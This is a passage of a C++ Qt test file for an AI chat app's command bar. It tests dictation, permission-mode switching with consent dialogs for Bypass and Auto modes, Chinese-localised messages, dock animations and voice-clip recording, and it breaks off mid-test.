    // A model list and a selected model are needed for the model button to show at all; without it
    // there would be no place for the indicator to take.
    options.models = [] { return QList<AiModel>{model("m1", "One")}; };
    options.selectedModelId = [] { return std::optional<QString>(QStringLiteral("m1")); };
    options.selectModel = [](AiModel) -> Task<void> { co_return; };
    open(std::move(options));
    auto owned = std::make_unique<ScriptedSpeechRecognizer>();
    ScriptedSpeechRecognizer& recognizer = *owned;
    SystemSpeechDictationBackend::instance().setRecognizer(std::move(owned));
    auto* modelButton = bar->findChild<QToolButton*>("model-button");
    auto* indicator = bar->findChild<QWidget*>("dictation-indicator");
    ASSERT_NE(indicator, nullptr);
    EXPECT_TRUE(modelButton->isVisibleTo(window.get()));
    EXPECT_FALSE(indicator->isVisibleTo(window.get()));

    struct Seen {
        DictationPhase phase;
        bool indicatorShown, modelShown, readOnly;
        QString label;
        IndicatorLook look;
    };
    std::vector<Seen> seen;
    QObject::connect(bar.get(), &CommandBar::stateChanged, window.get(), [&] {
        const DictationPhase phase = bar->dictation().phase();
        // Idle is left out and repeated signals within a phase are dropped, so each phase gives
        // one entry, taken at its first signal.
        if (phase == DictationPhase::idle || (!seen.empty() && seen.back().phase == phase))
            return;
        QAccessibleInterface* a = QAccessible::queryAccessibleInterface(indicator);
        seen.push_back({phase, indicator->isVisibleTo(window.get()), modelButton->isVisibleTo(window.get()),
                        bar->input()->isReadOnly(), a ? a->text(QAccessible::Name) : QString(), lookOf(indicator)});
        EXPECT_EQ(a ? a->role() : QAccessible::NoRole, QAccessible::StatusBar);
    });

    bar->input()->setPlainText(QStringLiteral("naïve "));
    bar->input()->moveCursor(QTextCursor::End);
    // Holds the stop open until releaseStop, so the stopping phase lasts long enough to be seen
    // and checked.
    recognizer.stopHangs = true;
    // A real press and hold past the text's end; the lock that dictation puts on the input must
    // not take the hold's region away, or the release would cancel.
    QWidget* viewport = bar->input()->viewport();
    const QPoint past(viewport->width() - 10, 10);
    QTest::mousePress(viewport, Qt::LeftButton, {}, past);
    ASSERT_TRUE(waitUntil([&] { return bar->dictation().phase() == DictationPhase::listening; }));
    recognizer.emitResult(QStringLiteral("日本 words"), false);
    EXPECT_EQ(bar->text(), QStringLiteral("naïve 日本 words"));
    bar->grab().save(QDir::temp().filePath(QStringLiteral("tallisk-command-bar-dictation.png")));
    // Pressed while words are coming in. send() returns at once during a dictation, so the text
    // stays and the agent gets nothing; after the dictation the same key sends it.
    key(Qt::Key_Return);
    QTest::mouseRelease(viewport, Qt::LeftButton, {}, past);
    ASSERT_TRUE(waitUntil([&] { return bar->dictation().phase() == DictationPhase::stopping; }));
    EXPECT_TRUE(agent->sent.isEmpty()) << "Enter sends nothing while dictating";
    recognizer.releaseStop();
    ASSERT_TRUE(waitUntil([&] { return bar->dictation().phase() == DictationPhase::idle; }));

    const struct {
        DictationPhase phase;
        QString label;
        bool mic;
    } expected[] = {
        {DictationPhase::starting, QStringLiteral("Preparing voice input"), false},
        {DictationPhase::listening, QStringLiteral("Listening; release to finish"), true},
        {DictationPhase::stopping, QStringLiteral("Finishing voice input"), false},
    };
    // Fatal, because the loop below uses the same index in both lists.
    ASSERT_EQ(seen.size(), std::size(expected));
    for (size_t i = 0; i < seen.size(); ++i) {
        SCOPED_TRACE(dictationPhaseName(expected[i].phase).toStdString());
        EXPECT_EQ(seen[i].phase, expected[i].phase);
        EXPECT_TRUE(seen[i].indicatorShown);
        EXPECT_FALSE(seen[i].modelShown);
        EXPECT_TRUE(seen[i].readOnly);
        EXPECT_EQ(seen[i].label, expected[i].label);
        EXPECT_EQ(seen[i].look.greenCentre, expected[i].mic);
        EXPECT_TRUE(seen[i].look.greenAround);
    }

    EXPECT_EQ(bar->text(), QStringLiteral("naïve 日本 words"));
    EXPECT_TRUE(modelButton->isVisibleTo(window.get()));
    EXPECT_FALSE(indicator->isVisibleTo(window.get()));
    EXPECT_FALSE(bar->input()->isReadOnly());
    sendAndWait();
    EXPECT_EQ(agent->sent.back().text, QStringLiteral("naïve 日本 words"));
}

// Signed out, with the mode flags off: the conversation's own modes through the real applier.
TEST(CommandBarPermissionTest, ShiftTabAndThePermissionsTileSwitchTheConversationsMode)
{
    StateContainer container;
    signOut(container);
    std::vector<PermissionMode> applied;
    // The real applier with one service replaced: a mode change is noted and passed on to the
    // conversation's scope. The tests can thus see both that the applier was used and that the
    // scope took the mode.
    container.overrideWith(permissionUpdateApplierProvider, [&](StateContainer& c) {
        PermissionUpdateApplier::Services services;
        services.session = [&c, &applied](const QString& id) -> std::optional<SessionPermissionTarget> {
            SessionPermissionTarget target;
            target.changeMode = [&c, &applied, id](PermissionMode mode) {
                applied.push_back(mode);
                c.read(sessionScopeProvider(id))->changePermissionMode(mode);
            };
            return target;
        };
        return std::make_shared<PermissionUpdateApplier>(std::move(services));
    });
    auto agent = std::make_shared<TestAgent>();
    agent->id = QStringLiteral("cé-1");
    auto window = std::make_unique<QWidget>();
    window->resize(800, 600);
    auto* layout = new QVBoxLayout(window.get());
    layout->addStretch();
    // A plain pointer, since the window owns the bar here; it is valid as long as the window is.
    auto* bar = new CommandBar(container, agent, {}, window.get());
    layout->addWidget(bar);
    window->show();
    bar->input()->setFocus();
    SessionScope& scope = *container.read(sessionScopeProvider(agent->id));

    bar->input()->setPlainText(QStringLiteral("keep — me "));
    PermissionModeNoticePill* pill = bar->permissionModePill();
    EXPECT_FALSE(pill->isVisibleTo(window.get())) << "no pill before a switch";
    // With the flags off the cycle has three stops and ends where it began. Bypass and Auto are
    // not among them, and the panel further down has no row for Bypass either.
    const PermissionMode cycle[] = {PermissionMode::acceptEdits, PermissionMode::plan, PermissionMode::defaultMode};
    for (PermissionMode expected : cycle) {
        QTest::keyClick(bar->input(), Qt::Key_Backtab, Qt::ShiftModifier);
        // Waits for the mode and for the end of the switch. A press made while a switch is still
        // running would not belong to the step being checked.
        ASSERT_TRUE(waitUntil([&] { return scope.permissionMode() == expected && !bar->permissionModes().isSwitching(); }))
            << (AppToast::current() ? AppToast::current()->message().toStdString() : std::string("no toast"));
        EXPECT_TRUE(pill->isVisibleTo(window.get()));
        EXPECT_EQ(pill->label(), permissionModePillText(expected));
    }
    EXPECT_EQ(bar->text(), QStringLiteral("keep — me "));
    EXPECT_EQ(permissionModePillText(PermissionMode::acceptEdits), QStringLiteral("Permissions: Accept Edits"));
    // The notice belongs to the open conversation: opening another one takes the pill away.
    container.read(openConversationIdProvider).set(QStringLiteral("another"));
    // The pill follows two things, the open conversation and the conversation the notice was made
    // for. Even a notice for the conversation now open stays hidden, because this bar belongs to
    // "cé-1".
    EXPECT_FALSE(pill->isVisibleTo(window.get()));
    container.read(permissionModeNoticeProvider).show(QStringLiteral("another"));
    EXPECT_FALSE(pill->isVisibleTo(window.get())) << "another conversation's notice";

    bar->findChild<QToolButton*>("plus-button")->click();
    auto* tile = bar->findChild<QWidget*>("plus-action-Permissions");
    ASSERT_NE(tile, nullptr);
    QTest::mouseClick(tile, Qt::LeftButton);
    ASSERT_TRUE(waitUntil([&] { return bar->findChild<AppSelectionRow*>("permission-option-dontAsk") != nullptr; }));
    EXPECT_TRUE(bar->docks().permissionPanelOpen());
    EXPECT_FALSE(bar->docks().plusPanelOpen());
    EXPECT_EQ(bar->findChild<AppSelectionRow*>("permission-option-bypassPermissions"), nullptr);
    QTest::mouseClick(bar->findChild<AppSelectionRow*>("permission-option-dontAsk"), Qt::LeftButton);
    ASSERT_TRUE(waitUntil([&] { return scope.permissionMode() == PermissionMode::dontAsk && !bar->docks().permissionPanelOpen(); }));
    EXPECT_EQ(applied.back(), PermissionMode::dontAsk);
    // Both endings count: the panel may already be deleted or may still exist hidden.
    EXPECT_TRUE(waitUntil([&] {
        auto* panel = bar->findChild<SessionPermissionModePanel*>();
        return panel == nullptr || panel->isHidden();
    }));
}

TEST(CommandBarChineseTest, TheComposersToastsAndHintAreInChinese)
{
    test::runTask(AppLanguageStore::ensureInitialized());
    I18n::setLocale(QString::fromLatin1(I18n::chinese));
    // Runs its deleter when the test ends, by a failed check too, and so sets the language back to
    // English. A shared_ptr calls its deleter even for a null pointer. Declared before the other
    // objects, it runs after they are gone.
    const std::shared_ptr<void> english(nullptr, [](void*) { I18n::setLocale(QString::fromLatin1(I18n::english)); });
    auto zh = [](const char* text) { return QString::fromUtf8(text); };
    auto toast = [] { return AppToast::current() ? AppToast::current()->message() : QString(); };

    StateContainer container;
    signOut(container);
    container.overrideWith(permissionUpdateApplierProvider, [](StateContainer&) {
        PermissionUpdateApplier::Services services;
        services.session = [](const QString&) -> std::optional<SessionPermissionTarget> {
            SessionPermissionTarget target;
            // Makes each mode change fail with an English message. The toast has to be a Chinese
            // sentence that carries this text as its detail in brackets, not the bare message.
            target.changeMode = [](PermissionMode) { throw std::runtime_error("settings are read-only"); };
            return target;
        };
        return std::make_shared<PermissionUpdateApplier>(std::move(services));
    });
    auto owned = std::make_unique<ScriptedSpeechRecognizer>();
    ScriptedSpeechRecognizer& recognizer = *owned;
    SystemSpeechDictationBackend::instance().setRecognizer(std::move(owned));
    CommandBarOptions options;
    options.hintText = QStringLiteral("Message…");
    bool failSelect = false;
    options.models = [] { return QList<AiModel>{model("m:a", "Alpha"), model("m:b", "Beta ✦")}; };
    options.selectedModelId = [] { return std::optional(QStringLiteral("m:a")); };
    options.selectModel = [&failSelect](AiModel) -> Task<void> {
        if (failSelect)
            throw std::runtime_error("offline");
        co_return;
    };
    auto agent = std::make_shared<TestAgent>();
    auto window = std::make_unique<QWidget>();
    window->resize(800, 600);
    auto* layout = new QVBoxLayout(window.get());
    layout->addStretch();
    auto* bar = new CommandBar(container, agent, std::move(options), window.get());
    layout->addWidget(bar);
    window->show();
    bar->input()->setFocus();
    // The hint was given in English in the options; the bar translates it when it shows it.
    EXPECT_EQ(bar->input()->placeholderText(), zh("发消息…"));

    // Model switch, then a failed one: the system's words only as the detail of a Chinese sentence.
    QTest::mouseClick(window->findChild<QToolButton*>("model-button"), Qt::LeftButton);
    QTest::mouseClick(window->findChild<AppSelectionRow*>("m:b"), Qt::LeftButton);
    ASSERT_TRUE(waitUntil([&] { return !toast().isEmpty(); }));
    EXPECT_EQ(toast(), zh("已切换到 Beta ✦"));
    AppToast::dismiss();
    // The same two clicks as before, now with a callback that throws, so the two toasts show the
    // success and the failure of one action.
    failSelect = true;
    QTest::mouseClick(window->findChild<QToolButton*>("model-button"), Qt::LeftButton);
    QTest::mouseClick(window->findChild<AppSelectionRow*>("m:b"), Qt::LeftButton);
    ASSERT_TRUE(waitUntil([&] { return !toast().isEmpty(); }));
    EXPECT_EQ(toast(), zh("无法切换模型：无法完成此操作（offline）"));
    AppToast::dismiss();

    // A permission mode that cannot be applied.
    QTest::keyClick(bar->input(), Qt::Key_Backtab, Qt::ShiftModifier);
    ASSERT_TRUE(waitUntil([&] { return !toast().isEmpty() && !bar->permissionModes().isSwitching(); }));
    EXPECT_EQ(toast(), zh("无法切换权限模式：无法完成此操作（settings are read-only）"));
    AppToast::dismiss();

    // Dictation: an open composition, silence, and a failure with its details.
    QInputMethodEvent composing(QStringLiteral("にほ"), {});
    QCoreApplication::sendEvent(bar->input(), &composing);
    test::runTask(bar->dictation().startDictation());
    EXPECT_EQ(toast(), zh("请先完成输入法的组字，再按住说话"));
    QInputMethodEvent committed(QString(), {});
    QCoreApplication::sendEvent(bar->input(), &committed);
    AppToast::dismiss();
    // Started and stopped with no result in between, which counts as silence and gives advice
    // about the microphone instead of an empty text.
    test::runTask(bar->dictation().startDictation());
    test::runTask(bar->dictation().stopDictation());
    EXPECT_EQ(toast(), zh("未检测到语音。请检查系统默认麦克风和输入音量。"));
    AppToast::dismiss();
    test::runTask(bar->dictation().startDictation());
    // An error code from the recogniser ends the dictation by itself, without a stop. The toast
    // gives the reason in words and has a button that opens the dialog with the details.
    recognizer.emitError(QStringLiteral("error_permission"));
    ASSERT_TRUE(waitUntil([&] { return bar->dictation().phase() == DictationPhase::idle && !toast().isEmpty(); }));
    EXPECT_EQ(toast(), zh("麦克风权限被拒绝。请检查系统隐私设置。"));
    ASSERT_TRUE(AppToast::current()->hasAction());
    EXPECT_TRUE(test::drawnText(AppToast::current()).contains(zh("详情")));
    QTest::mouseClick(AppToast::current()->actionButton(), Qt::LeftButton);
    auto* dialog = window->findChild<QDialog*>("voice-input-failed");
    ASSERT_NE(dialog, nullptr);
    EXPECT_EQ(dialog->windowTitle(), zh("语音输入失败"));
    EXPECT_EQ(dialog->findChild<QPushButton*>()->text(), zh("关闭"));
    dialog->findChild<QPushButton*>()->click();
    AppToast::dismiss();
}

// Follows one dock through opening, closing and a quick reopening, looking at the animations'
// settings and at where they end, so the result does not depend on the exact frame at which a
// check runs.
TEST_F(CommandBarTest, TheDockGrowsOver180MsAndItsPanelsSlideAndFade)
{
    ComposerDockArea& area = bar->dockArea();
    QList<int> heights;
    QObject::connect(&area, &ComposerDockArea::dockHeightChanged, [&heights](int h) { heights << h; });
    // For the window height of 600 this gives 220, the height that the later checks use.
    const int dock = composerDockHeight(window->height());
    ASSERT_EQ(dock, 220);
    EXPECT_EQ(area.height(), 0);

    bar->findChild<QToolButton*>("plus-button")->click();
    EXPECT_EQ(area.currentKey(), QStringLiteral("plus-panel"));
    QPropertyAnimation* grow = area.heightAnimation();
    EXPECT_EQ(grow->state(), QAbstractAnimation::Running);
    EXPECT_EQ(grow->duration(), 180);
    EXPECT_EQ(grow->easingCurve().type(), QEasingCurve::OutCubic);
    QWidget* plus = area.currentChild();
    ASSERT_NE(plus, nullptr);
    // 220 * 0.18 = 39.6, rounded to 40 pixels. The check comes right after the click, before the
    // animation has moved the panel.
    EXPECT_EQ(plus->y(), qRound(dock * 0.18)) << "the panel starts 18 % of its height below its place";
    auto* entering = qobject_cast<QGraphicsOpacityEffect*>(plus->graphicsEffect());
    ASSERT_NE(entering, nullptr);
    EXPECT_EQ(entering->opacity(), 0.0);
    ASSERT_TRUE(waitUntil([&] {
        return area.height() == dock && grow->state() == QAbstractAnimation::Stopped &&
            area.enterAnimation()->state() == QAbstractAnimation::Stopped;
    }));
    // Each height reported while the dock grows is at least the one before it, so the area never
    // jumps back on the way to 220.
    EXPECT_TRUE(std::is_sorted(heights.begin(), heights.end()));
    EXPECT_EQ(plus->geometry(), QRect(0, 0, area.width(), dock));
    // The opacity effect is taken off once the panel has fully faded in; only the entering and
    // leaving panels carry one.
    EXPECT_EQ(plus->graphicsEffect(), nullptr) << "fully shown";

    // Closing: the area shrinks to nothing while the grid fades out over 120 ms.
    bar->findChild<QToolButton*>("plus-button")->click();
    EXPECT_EQ(area.currentKey(), QStringLiteral("no-panel"));
    auto* leaving = qobject_cast<QGraphicsOpacityEffect*>(plus->graphicsEffect());
    ASSERT_NE(leaving, nullptr);
    auto* fade = leaving->findChild<QPropertyAnimation*>();
    ASSERT_NE(fade, nullptr);
    EXPECT_EQ(fade->duration(), 120);
    EXPECT_EQ(fade->easingCurve().type(), QEasingCurve::InQuad);
    EXPECT_TRUE(plus->isVisible());
    ASSERT_TRUE(waitUntil([&] { return area.height() == 0 && !plus->isVisible(); }));
    EXPECT_EQ(heights.last(), 0);

    // A panel reopened while it fades out stays.
    bar->findChild<QToolButton*>("plus-button")->click();
    bar->findChild<QToolButton*>("plus-button")->click();
    bar->findChild<QToolButton*>("plus-button")->click();
    ASSERT_TRUE(waitUntil([&] { return area.height() == dock && area.enterAnimation()->state() == QAbstractAnimation::Stopped; }));
    QTest::qWait(ComposerDockArea::kOutMs + 40);
    EXPECT_TRUE(plus->isVisible());
    EXPECT_EQ(plus->graphicsEffect(), nullptr);
}

// Stands in for a microphone, which this machine has none of: a start writes the file a
// recording would leave.
class StandInRecorder final : public AudioRecorder {
public:
    QString path;
    Task<bool> hasPermission() override { co_return true; }
    // Keeps the path it was given and writes three bytes there, so the clip exists as a file. A
    // file that cannot be written fails the start, as a real recorder would.
    Task<void> start(AudioClipFormat, QString to) override
    {
        path = to;
        QFile f(to);
        if (!f.open(QIODevice::WriteOnly) || f.write("m4a") != 3)
            throw std::runtime_error("cannot write the clip");
        co_return;
    }
    // Gives the path from the last start, or nothing when none was made. The file is left in place
    // for whoever receives the clip.
    Task<std::optional<QString>> stop() override { co_return path.isEmpty() ? std::nullopt : std::optional(path); }
};

TEST_F(CommandBarTest, AClickInTheInputOrOnTheBackgroundReturnsToTheKeyboard)
{
    // hasFocus is true only in the active window, so without this the focus checks below would
    // fail whatever the bar does.
    window->activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(window.get()));
    auto* card = bar->findChild<QFrame*>("command-bar-card");
    auto* plus = bar->findChild<QToolButton*>("plus-button");
    // Half the card's width and 3 pixels from its top: on the card itself, above its buttons and
    // the field, so the click counts as one on the background.
    const QPoint background(card->width() / 2, 3);
    bar->input()->setPlainText(QStringLiteral("héllo"));
    plus->click();
    ASSERT_TRUE(bar->docks().plusPanelOpen());
    EXPECT_TRUE(bar->input()->isReadOnly());
    QTest::mouseClick(bar->input()->viewport(), Qt::LeftButton, {}, QPoint(4, 8));
    EXPECT_FALSE(bar->docks().plusPanelOpen());
    EXPECT_FALSE(bar->input()->isReadOnly());
    EXPECT_TRUE(bar->input()->hasFocus());

    plus->click();
    ASSERT_TRUE(bar->docks().plusPanelOpen());
    QTest::mouseClick(card, Qt::LeftButton, {}, background);
    EXPECT_FALSE(bar->docks().plusPanelOpen());
    EXPECT_TRUE(bar->input()->hasFocus());

    // Voice mode is left only through its own button.
    CommandBarOptions friendChat;
    friendChat.onSend = [](QString) -> Task<void> { co_return; };
    friendChat.onVoiceClip = [](CommandBarAudioClip) -> Task<void> { co_return; };
    open(friendChat);
    // With a voice-clip receiver, holding the input is no dictation.
    ManualTimers timers;
    QTest::mousePress(bar->input()->viewport(), Qt::LeftButton, {}, QPoint(4, 8));
    timers.advanceMs(HoldToDictateRegion::kHoldDelayMs);
    EXPECT_EQ(bar->dictation().phase(), DictationPhase::idle);
    QTest::mouseRelease(bar->input()->viewport(), Qt::LeftButton, {}, QPoint(4, 8));
    bar->findChild<QToolButton*>("voice-button")->click();
    ASSERT_TRUE(bar->docks().voiceMode());
    QTest::mouseClick(bar->findChild<QFrame*>("command-bar-card"), Qt::LeftButton, {}, background);
    EXPECT_TRUE(bar->docks().voiceMode());
}

TEST_F(CommandBarTest, VoiceModeSwapsTheInputForHoldToTalkAndFailsClearlyWithoutAMicrophone)
{
    QList<CommandBarAudioClip> clips;
    CommandBarOptions friendChat;
    friendChat.onSend = [](QString) -> Task<void> { co_return; };
    friendChat.onVoiceClip = [&clips](CommandBarAudioClip clip) -> Task<void> {
        clips << clip;
        co_return;
    };
    open(friendChat);
    auto* voice = bar->findChild<QToolButton*>("voice-button");
    auto* hold = bar->findChild<HoldToTalkButton*>("hold-to-talk");
    ASSERT_TRUE(voice && hold);
    ASSERT_TRUE(voice->isVisibleTo(window.get()));
    EXPECT_FALSE(hold->isVisibleTo(window.get()));
    bar->input()->setPlainText(QStringLiteral("héllo wörld"));
    QTextCursor caret = bar->input()->textCursor();
    // Noted here and checked at the end: the field is hidden during voice mode, and its caret has
    // to be back at 3 afterwards.
    caret.setPosition(3);
    bar->input()->setTextCursor(caret);
    // Put into the pending list directly, so that there is something for voice mode to drop.
    slashList().set({desktopBuiltInCommands().first()->name});

    voice->click();
    EXPECT_TRUE(bar->docks().voiceMode());
    EXPECT_TRUE(slashList().value().isEmpty()) << "voice mode drops pending slash commands";
    EXPECT_TRUE(hold->isVisibleTo(window.get()));
    EXPECT_FALSE(bar->input()->isVisibleTo(window.get()));
    EXPECT_EQ(voice->text(), QStringLiteral("⌨"));
    EXPECT_EQ(hold->label(), QStringLiteral("Hold to talk"));

    const int holdMs = QGuiApplication::styleHints()->mousePressAndHoldInterval();
    ManualTimers timers;
    QtAudioRecorder platform;
    if (!test::runTask(platform.hasPermission())) {
        QTest::mousePress(hold, Qt::LeftButton);
        timers.advanceMs(holdMs);
        QTest::mouseRelease(hold, Qt::LeftButton);
        ASSERT_TRUE(waitUntil([] { return AppToast::current() && AppToast::current()->message() == "Microphone permission denied"; }));
        EXPECT_FALSE(bar->voiceClip().isRecording());
        EXPECT_TRUE(clips.isEmpty());
    }

    bar->setAudioRecorder(std::make_shared<StandInRecorder>());
    QTest::mousePress(hold, Qt::LeftButton);
    timers.advanceMs(holdMs);
    ASSERT_TRUE(waitUntil([&] { return bar->voiceClip().isRecording(); }));
    EXPECT_EQ(hold->label(), QStringLiteral("Release to send"));
    window->grab().save(QDir::temp().filePath("tallisk-command-bar-voice.png"));
    // Both buttons are clicked in the middle of the recording. Leaving voice mode now would hide
    // the button whose release ends the clip.
    voice->click();
    bar->findChild<QToolButton*>("emoji-button")->click();
    EXPECT_TRUE(bar->docks().voiceMode()) << "nothing toggles while recording";
    EXPECT_FALSE(bar->docks().emojiPanelOpen());
    QTest::mouseRelease(hold, Qt::LeftButton);
    ASSERT_TRUE(waitUntil([&] { return clips.size() == 1; }));
    const QFileInfo clip(clips[0].path);
    EXPECT_EQ(clip.absolutePath(), QFileInfo(privateTemporaryFolder()).absoluteFilePath()) << "a private folder, not the shared one";
    EXPECT_TRUE(clip.fileName().startsWith("chat_voice_") && clip.fileName().endsWith(".m4a")) << clip.fileName().toStdString();
    EXPECT_TRUE(clip.exists()) << "the receiver owns the clip";
    // The timers moved just far enough to start the hold, yet the clip counts as one second and
    // not as zero.
    EXPECT_EQ(clips[0].durationSeconds, 1);
    // The receiver owns the clip, and here that is the test, so it removes the file.
    QFile::remove(clips[0].path);
    EXPECT_EQ(hold->label(), QStringLiteral("Hold to talk"));

    voice->click();
    EXPECT_FALSE(bar->docks().voiceMode());
    EXPECT_TRUE(bar->input()->isVisibleTo(window.get()));
    EXPECT_FALSE(hold->isVisibleTo(window.get()));
    EXPECT_EQ(bar->input()->textCursor().position(), 3) << "the caret is back where it was";

    // The AI chat dictates instead: no voice toggle.
    open({});
    EXPECT_FALSE(bar->findChild<QToolButton*>("voice-button")->isVisibleTo(window.get()));
}

// A signed-in user whose settings live in memory, both mode flags on, conversations stored in a
// real transcript store, each in its own project.
class ComposerPermissionDialogsTest : public ::testing::Test {
protected:
    test::TempAppRoot root;
    QTemporaryDir managedDir;
    const QString user = QStringLiteral("u-modes");
    std::shared_ptr<test::StoredSettings> repo = std::make_shared<test::StoredSettings>();
    std::shared_ptr<test::MemorySettingsStore> layers = std::make_shared<test::MemorySettingsStore>();
    std::shared_ptr<UserSettingsController> controller;
    std::shared_ptr<LocalDatabase> db;
    InMemorySecureStore secure;
    FixedDeviceInfo device{"machine-1"};
    std::shared_ptr<SessionStore> sessions;
    StateContainer container;
    std::shared_ptr<TestAgent> agent = std::make_shared<TestAgent>();
    std::unique_ptr<QWidget> window;
    CommandBar* bar = nullptr;

    void SetUp() override
    {
        // Points the managed settings at an empty folder, so settings of the machine that runs the
        // test cannot change which modes are offered.
        qputenv("QV_MANAGED_SETTINGS_PATH", managedDir.path().toUtf8());
        FileToolsSandbox::resetForTests();
        FileToolsSandbox::warmAppDataRoot();
        setFeatureFlagLocalOverride("bypass_permissions_mode", true);
        setFeatureFlagLocalOverride("auto_mode", true);
        container.overrideWith(supabaseClientProvider, [](StateContainer&) -> BackendClient* { return nullptr; });
        container.overrideWith(currentUserIdProvider, [](StateContainer&) { return CurrentUserIdCache(); });
        container.read(currentUserIdProvider).set(user);
        controller = std::make_shared<UserSettingsController>(repo, UserSettingsController::Options{});
        // A copy for the lambda, which then shares ownership with the fixture; the container can
        // hand the controller out as long as it holds the override. The store and the settings
        // layers are passed in the same way.
        auto c = controller;
        container.overrideWith(userSettingsControllerProvider, [c](StateContainer&) { return c; });
        auto l = layers;
        container.overrideWith(settingsStoreProvider, [l](StateContainer&) { return std::shared_ptr<SettingsStore>(l); });
        // The database file lies in a folder of the user, which has to exist before the database
        // is opened.
        QDir().mkpath(QFileInfo(LocalDatabase::pathForUser(user)).path());
        db = std::make_shared<LocalDatabase>(LocalDatabase::pathForUser(user));
        sessions = std::make_shared<SessionStore>(user, std::make_shared<DriftSessionMetadataCache>(db, user), secure, device);
        auto s = sessions;
        container.overrideWith(dodedovChatSessionStoreProvider, [s](StateContainer&) { return s; });
        container.overrideWith(permissionUpdateApplierProvider, [](StateContainer& state) {
            PermissionUpdateApplier::Services services;
            services.session = [&state](const QString& id) -> std::optional<SessionPermissionTarget> {
                SessionPermissionTarget target;
                target.changeMode = [&state, id](PermissionMode mode) { state.read(sessionScopeProvider(id))->changePermissionMode(mode); };
                return target;
            };
            return std::make_shared<PermissionUpdateApplier>(std::move(services));
        });
        // The active project is deliberately another one than those most conversations are stored
        // in, so a test can tell which of the two the modes were read from.
        container.read(activeProjectIdProvider).set(QStringLiteral("p-active"));
    }

    void TearDown() override
    {
        // Order matters: the window takes the bar along while the container still exists, the
        // container lets go of the session store, and the database is closed after its users are
        // gone. The flags and the environment are reset last for the tests that follow.
        window.reset();
        container.dispose();
        sessions.reset();
        test::runTask(db->close());
        FileToolsSandbox::resetForTests();
        resetFeatureFlagsForTests();
        qunsetenv("QV_MANAGED_SETTINGS_PATH");
    }

    QString conversationIn(const QString& project)
    {
        const QString id = test::runTask(sessions->createSession(project));
        // The session is written in the background; waiting for it makes the project of the
        // conversation readable by the time the bar opens.
        test::runTask(sessions->drainWrites(id));
        return id;
    }

    void open(const QString& conversation)
    {
        agent->id = conversation;
        // Replacing the window deletes the previous one together with its bar, so pointers to rows
        // or dialogs from before this call are no longer valid.
        window = std::make_unique<QWidget>();
        window->resize(800, 600);
        auto* layout = new QVBoxLayout(window.get());
        layout->addStretch();
        bar = new CommandBar(container, agent, {}, window.get());
        layout->addWidget(bar);
        window->show();
        bar->input()->setFocus();
    }

    SessionScope& scope() { return *container.read(sessionScopeProvider(agent->id)); }
    // The dialog on screen; a closed one may linger hidden until it is deleted.
    AppDialogRoute* dialog() const
    {
        // Searched from the back, passing over routes that are hidden or already answered, so the
        // question now waiting is found even while the one before it is closing. Gives null when
        // no question is open.
        const auto routes = window->findChildren<AppDialogRoute*>();
        for (auto it = routes.rbegin(); it != routes.rend(); ++it)
            if ((*it)->isVisible() && !asked.contains(*it))
                return *it;
        return nullptr;
    }
    // Answered dialogs, which may stay visible while they close.
    mutable QList<QPointer<AppDialogRoute>> asked;
    bool dialogSays(const QString& text) const
    {
        // Needs an open dialog; tests wait for dialog() first.
        for (QLabel* l : dialog()->findChildren<QLabel*>())
            if (l->text().contains(text))
                return true;
        return false;
    }
    void press(const QString& label) const
    {
        AppDialogRoute* route = dialog();
        // Marked as answered before the click, so a dialog that stays visible while it closes is
        // not taken for a new question.
        asked << route;
        for (auto* b : route->findChildren<AppActionButton*>())
            if (b->text() == label) {
                QTest::mouseClick(b, Qt::LeftButton);
                return;
            }
        ADD_FAILURE() << "no button " << label.toStdString();
    }
    // Through the plus grid's "Permissions" tile.
    AppSelectionRow* panelRow(PermissionMode mode)
    {
        if (!bar->docks().permissionPanelOpen()) {
            bar->findChild<QToolButton*>("plus-button")->click();
            QTest::mouseClick(bar->findChild<QWidget*>("plus-action-Permissions"), Qt::LeftButton);
        }
        const QString name = "permission-option-" + permissionModeValueName(mode);
        // Waits for the "plan" row as the sign that the list is filled, not for the row asked for.
        // A mode that is not offered therefore gives null without a failure, which is how tests
        // check that a mode is missing.
        if (!waitUntil([&] { return !bar->permissionModes().isLoading() && bar->findChild<AppSelectionRow*>("permission-option-plan"); })) {
            ADD_FAILURE() << "no panel: loading " << bar->permissionModes().isLoading() << " open " << bar->docks().permissionPanelOpen()
                          << " mode " << scope().permissionMode().has_value()
                          << (AppToast::current() ? AppToast::current()->message().toStdString() : std::string(" no toast"));
            return nullptr;
        }
        return bar->findChild<AppSelectionRow*>(name);
    }
    void cycleTo(PermissionMode expected)
    {
        // One press, one step. The wait covers the mode and the end of the switch, and the check
        // after it makes sure that no question was asked on the way.
        QTest::keyClick(bar->input(), Qt::Key_Backtab, Qt::ShiftModifier);
        ASSERT_TRUE(waitUntil([&] { return scope().permissionMode() == expected && !bar->permissionModes().isSwitching(); }))
            << permissionModeValueName(expected).toStdString();
        EXPECT_EQ(dialog(), nullptr) << "the cycle never asks";
    }
};

// Bypass and Auto ask for consent when chosen in the panel. Once given, the cycle includes them
// without asking; the steps below check the cycle after each consent.
TEST_F(ComposerPermissionDialogsTest, BypassAndAutoAskOnceAndTheCycleThenReachesThem)
{
    const QString conversation = conversationIn(QStringLiteral("p-free"));
    open(conversation);
    // Bypass and Auto depend on the user's settings, so the panel is opened once those have been
    // loaded.
    ASSERT_TRUE(waitUntil([&] { return controller->document() != nullptr; }));

    AppSelectionRow* bypass = panelRow(PermissionMode::bypassPermissions);
    ASSERT_NE(bypass, nullptr);
    QTest::mouseClick(bypass, Qt::LeftButton);
    ASSERT_TRUE(waitUntil([&] { return dialog() != nullptr; }));
    EXPECT_TRUE(dialogSays(QString::fromUtf8(kBypassConfirmTitle)));
    press(QStringLiteral("I understand, enable it"));
    ASSERT_TRUE(waitUntil([&] { return scope().permissionMode() == PermissionMode::bypassPermissions && !bar->docks().permissionPanelOpen(); }));
    EXPECT_EQ(bar->permissionModePill()->label(), QStringLiteral("Permissions: Bypass"));
    window->grab().save(QDir::temp().filePath("tallisk-command-bar-mode-pill.png"));

    // Without the Auto opt-in the cycle leaves Bypass for Default, and comes back to it unasked.
    for (PermissionMode m : {PermissionMode::defaultMode, PermissionMode::acceptEdits, PermissionMode::plan, PermissionMode::bypassPermissions})
        cycleTo(m);

    // Auto: a cancelled dialog changes nothing and opts nobody in.
    QTest::mouseClick(panelRow(PermissionMode::autoMode), Qt::LeftButton);
    ASSERT_TRUE(waitUntil([&] { return dialog() != nullptr; }));
    EXPECT_TRUE(dialogSays(QString::fromUtf8(kAutoConfirmTitle)));
